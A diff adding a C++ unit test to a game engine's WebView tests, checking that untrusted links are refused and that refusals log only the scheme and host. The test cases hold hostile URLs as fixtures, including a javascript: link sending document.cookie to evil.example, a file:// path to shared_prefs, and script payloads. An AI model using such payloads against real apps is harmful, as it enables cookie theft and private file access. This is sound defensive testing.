@@ -9,6 +9,7 @@
 #include "PlatformTestUtil.h"
 #include "core/GameConfigManager.h"
 #include "core/GamePlayManager.h"
+#include "engine/base/Application.h"
 #include "engine/render/ImageCodec.h"
 #include "engine/scene/Director.h"
 #include "engine/scene/Label.h"
@@ -17,6 +18,7 @@
 #include "engine/store/KeyValueStore.h"
 #include "engine/ui/Button.h"
 #include "engine/ui/WebView.h"
+#include "platform/JavaBridgeCodes.h"
 #include "platform/WebViewUtil.h"
 
 namespace {
@@ -211,6 +213,79 @@ TEST_F(WebViewTest, PageEventsAreLoggedWithoutQueries) {
     EXPECT_TRUE(env.driver().logContains("url webView: Finish Loadinghttps://pay.example.com/done"));
     EXPECT_TRUE(env.driver().logContains("url webView Fail Loading: https://other.example:8443/fail"));
     for (const char* secret : {"KEY-1", "TOKEN-2", "AB123456"}) EXPECT_FALSE(env.driver().logContains(secret));
+}
+
+// Records what reaches the system's URL opener.
+class OpenerRecorder : public engine::Application {
+public:
+    bool applicationDidFinishLaunching() override { return true; }
+    void applicationDidEnterBackground() override {}
+    void applicationWillEnterForeground() override {}
+};
+
+// Links from outside data: scheme and host of a refused one in the log.
+struct LinkCase {
+    std::string url;
+    bool webView;  // the in-app web views may load it
+    bool opener;   // the system's opener may take it
+    std::string logged;
+};
+
+const std::vector<LinkCase>& linkCases() {
+    static const std::vector<LinkCase> cases = {
+        {"https://pay.example.com/p?s=%sessionid%", true, true, ""},
+        {"http://127.0.0.1:9000/pp", true, true, ""},
+        {"market://details?id=kelbrast.quor.mm", false, true, "market://details"},
+        {"javascript:location='https://evil.example/?c='+document.cookie", false, false, "javascript:"},
+        {"JavaScript:alert(1)", false, false, "javascript:"},
+        {"file:///data/data/kelbrast.quor.mm/shared_prefs/x.xml", false, false, "file:"},
+        {"intent://scan/#Intent;scheme=zxing;package=evil.app;end", false, false, "intent://scan"},
+        {"data:text/html,<script>alert(1)</script>", false, false, "data:"},
+        {"", false, false, "(no scheme)"},
+    };
+    return cases;
+}
+
+TEST_F(WebViewTest, EveryLinkMeetsTheOneRuleAndARefusalLogsSchemeAndHostOnly) {
+    OpenerRecorder app;
+    for (const LinkCase& c : linkCases()) {
+        SCOPED_TRACE(c.url);
+        env.clearCommands();
+        engine::LogSink::getInstance().clear();
+
+        // The engine's web view: the first page, then a later navigation.
+        WebViewUtil::openWebView(c.url, 0, 0, true, 640, 360);
+        EXPECT_EQ(view() != nullptr, c.webView);
+        if (view() != nullptr) env.driver().tap(closeButton(view()));
+        WebViewUtil::openWebView("https://pay.example.com/start", 0, 0, true, 640, 360);
+        ASSERT_NE(view(), nullptr);
+        if (!c.url.empty()) {  // "" stands for the current page there
+            EXPECT_EQ(view()->simulateStartLoading(c.url), c.webView);
+        }
+        env.driver().tap(closeButton(view()));
+        env.clearCommands();
+
+        // The Java side's web view (the top-up popup's web payment page).
+        WebViewUtil::openJavaWebView(c.url);
+        size_t pages = 0;
+        for (const std::string& command : env.commands())
+            if (platformtest::parseCommand(command).code == JAVA_FN_OPEN_WEBVIEW) ++pages;
+        EXPECT_EQ(pages, c.webView ? 1u : 0u);
+
+        // The system's opener (the update notice's link among others).
+        const size_t opened = app.getOpenedURLs().size();
+        GamePlayManager::getInstance()->openUrl(c.url);
+        EXPECT_EQ(app.getOpenedURLs().size(), opened + (c.opener ? 1u : 0u));
+
+        if (!c.webView) {
+            EXPECT_TRUE(env.driver().logContains("web page refused: " + c.logged));
+        }
+        if (!c.opener) {
+            EXPECT_TRUE(env.driver().logContains("link refused: " + c.logged));
+        }
+        for (const char* secret : {"cookie", "shared_prefs", "zxing", "<script>"})
+            EXPECT_FALSE(env.driver().logContains(secret)) << secret;
+    }
 }
 
 }  // namespace
